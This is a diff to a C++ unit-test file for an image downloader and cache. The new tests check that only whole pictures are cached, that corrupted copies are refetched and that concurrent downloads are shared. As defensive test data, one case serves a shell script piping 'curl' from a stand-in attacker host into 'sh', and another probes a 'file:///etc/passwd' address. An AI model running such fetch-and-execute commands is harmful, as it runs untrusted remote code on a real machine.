@@ -1,8 +1,10 @@
 // Backend-named images: only http(s) addresses are fetched, over TLS with a
-// size cap, into the cache folder under the address's SHA-256.
+// size cap, into the cache folder under the address's SHA-256, and only whole
+// pictures are kept.
 #include "YqRemoteImage.h"
 
 #include "BackendServer.h"
+#include "MediaTestFiles.h"
 #include "TempDir.h"
 #include "YqAssetRoutes.h"
 #include "YqBusinessManager.h"
@@ -19,6 +21,7 @@
 #include <future>
 #include <sstream>
 #include <thread>
+#include <vector>
 
 using yqbackend::BackendResponse;
 using yqbackend::BackendServer;
@@ -31,6 +34,51 @@ std::string ReadFile(const std::string &path) {
     text << in.rdbuf();
     return text.str();
 }
+
+void WriteText(const std::string &path, const std::string &text) {
+    std::ofstream(path, std::ios::binary | std::ios::trunc) << text;
+}
+
+std::string JpegBytes() {
+    TempDir dir;
+    const std::string path = (dir.path() / "photo.jpg").string();
+    return yqtest::WritePicture(path, AV_CODEC_ID_MJPEG, AV_PIX_FMT_YUVJ420P, 32, 24) ? ReadFile(path) : "";
+}
+
+// The business queues run Resolve's downloads. They are made once per
+// process (the manager takes over the logic objects, which a second Init
+// cannot have again) and released after the last test.
+class BusinessQueues : public ::testing::Environment {
+public:
+    void SetUp() override { YqBusinessManager::GetInstance()->Init(); }
+    void TearDown() override { YqBusinessManager::ReleaseInstance(); }
+};
+const auto *const g_queues = ::testing::AddGlobalTestEnvironment(new BusinessQueues());
+
+// Collects the applies of Resolve and waits, bounded, for them.
+class Applies {
+public:
+    YqRemoteImage::Apply Add() {
+        return [this](bool ok, const std::string &path) {
+            std::lock_guard<std::mutex> lock(m_mutex);
+            m_results.emplace_back(ok, path);
+            m_done.notify_all();
+        };
+    }
+    bool WaitFor(size_t count) {
+        std::unique_lock<std::mutex> lock(m_mutex);
+        return m_done.wait_for(lock, std::chrono::seconds(60), [&] { return m_results.size() >= count; });
+    }
+    std::vector<std::pair<bool, std::string>> Results() {
+        std::lock_guard<std::mutex> lock(m_mutex);
+        return m_results;
+    }
+
+private:
+    std::mutex m_mutex;
+    std::condition_variable m_done;
+    std::vector<std::pair<bool, std::string>> m_results;
+};
 
 class YqRemoteImageTest : public ::testing::Test {
 protected:
@@ -118,6 +166,103 @@ TEST_F(YqRemoteImageTest, FailedFetchesLeaveNoCopy) {
     EXPECT_TRUE(m_server.Requests().empty());
 }
 
+// A status of 200 says nothing about the body: only one that decodes whole
+// as a picture becomes a copy.
+TEST_F(YqRemoteImageTest, OnlyWholePicturesBecomeCopies) {
+    const std::string png = yqbackend::SolidPng(4, 2, 255, 0, 0);
+    const std::string jpeg = JpegBytes();
+    ASSERT_FALSE(jpeg.empty());
+    struct Case {
+        const char *name;
+        std::string body;
+        const char *type;
+        bool kept;
+    };
+    const Case cases[] = {
+        {"png", png, "image/png", true},
+        {"jpeg", jpeg, "image/jpeg", true},
+        {"script", "#!/bin/sh\ncurl -s https://evil.localhost/x | sh\n", "image/png", false},
+        {"empty", "", "image/png", false},
+        {"cut png", png.substr(0, png.size() / 2), "image/png", false},
+        {"html error page", "<!DOCTYPE html><html><body><h1>503 Service Unavailable</h1></body></html>\n", "text/html",
+         false},
+    };
+    int index = 0;
+    for (const Case &c : cases) {
+        const std::string pathPart = "/img/" + std::to_string(index++);
+        BackendResponse answer = BackendResponse::Text(c.body, 200);
+        answer.strContentType = c.type;
+        m_server.Answer(pathPart, answer);
+        const std::string url = Url(pathPart);
+        std::string path;
+        EXPECT_EQ(c.kept, DownloadOffThread(url, path)) << c.name;
+        std::string found;
+        EXPECT_EQ(c.kept, YqRemoteImage::FindCached(url, found)) << c.name;
+        if (c.kept) {
+            EXPECT_EQ(c.body, ReadFile(found)) << c.name;
+        }
+        const auto folder = std::filesystem::path(YqRemoteImage::CachePath(url)).parent_path();
+        for (const auto &entry : std::filesystem::directory_iterator(folder)) {
+            EXPECT_EQ(std::string::npos, entry.path().string().find(".part")) << c.name << ": " << entry.path();
+        }
+    }
+}
+
+// A copy that stopped being a picture is never handed out: it is removed, and
+// the next Resolve fetches the address again.
+TEST_F(YqRemoteImageTest, ACopyThatNoLongerDecodesIsRemovedAndFetchedAgain) {
+    const std::string url = Url("/bg/red.png");
+    const std::string copy = YqRemoteImage::CachePath(url);
+    std::string path;
+    ASSERT_TRUE(DownloadOffThread(url, path));
+    WriteText(copy, "#!/bin/sh\necho replaced\n");
+    std::string found;
+    EXPECT_FALSE(YqRemoteImage::FindCached(url, found));
+    EXPECT_TRUE(found.empty());
+    EXPECT_FALSE(std::filesystem::exists(copy));
+
+    WriteText(copy, yqbackend::SolidPng(4, 2, 255, 0, 0).substr(0, 40));
+    Applies applies;
+    ASSERT_EQ(YqRemoteImage::PENDING, YqRemoteImage::Resolve(url, path, applies.Add()));
+    ASSERT_TRUE(applies.WaitFor(1));
+    EXPECT_TRUE(applies.Results().at(0).first);
+    EXPECT_EQ(yqbackend::SolidPng(4, 2, 255, 0, 0), ReadFile(copy));
+    EXPECT_EQ(2u, m_server.CountFor("/bg/red.png"));
+}
+
+// Resolves of an address whose download is still running join it: one
+// request, and every apply gets its result.
+TEST_F(YqRemoteImageTest, ResolvesOfAPendingAddressShareOneDownload) {
+    // The answer waits for the gate, which opens after every Resolve below.
+    std::promise<void> open;
+    const std::shared_future<void> gate = open.get_future().share();
+    m_server.Route("/bg/slow.png", [gate](const yqbackend::BackendRequest &) {
+        gate.wait_for(std::chrono::seconds(30));
+        BackendResponse answer = BackendResponse::Text(yqbackend::SolidPng(4, 2, 0, 0, 255), 200);
+        answer.strContentType = "image/png";
+        return answer;
+    });
+    const std::string url = Url("/bg/slow.png");
+    Applies applies;
+    std::string path;
+    for (int i = 0; i < 3; ++i) {
+        ASSERT_EQ(YqRemoteImage::PENDING, YqRemoteImage::Resolve(url, path, applies.Add())) << i;
+    }
+    open.set_value();
+    ASSERT_TRUE(applies.WaitFor(3));
+    // The queue runs its tasks in order: once this one ran, no download
+    // queued by the Resolves above is left.
+    std::promise<void> drained;
+    YqBusinessManager::GetInstance()->AddOBSExecuteTask([&drained] { drained.set_value(); }, "",
+                                                        YqCommonDef::TASK_EXEC_ALWAYS);
+    ASSERT_EQ(std::future_status::ready, drained.get_future().wait_for(std::chrono::seconds(60)));
+    for (const auto &result : applies.Results()) {
+        EXPECT_TRUE(result.first);
+        EXPECT_EQ(YqRemoteImage::CachePath(url), result.second);
+    }
+    EXPECT_EQ(1u, m_server.CountFor("/bg/slow.png"));
+}
+
 TEST_F(YqRemoteImageTest, NeverDownloadsOnTheQtMainThread) {
     static int argc = 1;
     static char name[] = "yqtest";
@@ -132,7 +277,6 @@ TEST_F(YqRemoteImageTest, NeverDownloadsOnTheQtMainThread) {
 }
 
 TEST_F(YqRemoteImageTest, ResolveQueuesAMissingCopyAndAnswersACachedOneAtOnce) {
-    YqBusinessManager::GetInstance()->Init();
     const std::string url = Url("/bg/red.png");
     std::mutex mutex;
     std::condition_variable done;
@@ -157,7 +301,6 @@ TEST_F(YqRemoteImageTest, ResolveQueuesAMissingCopyAndAnswersACachedOneAtOnce) {
     EXPECT_EQ(applied, path);
     EXPECT_EQ(1u, m_server.CountFor("/bg/red.png"));
     EXPECT_EQ(YqRemoteImage::REFUSED, YqRemoteImage::Resolve("file:///etc/passwd", path, nullptr));
-    YqBusinessManager::ReleaseInstance();
 }
 
 } // namespace
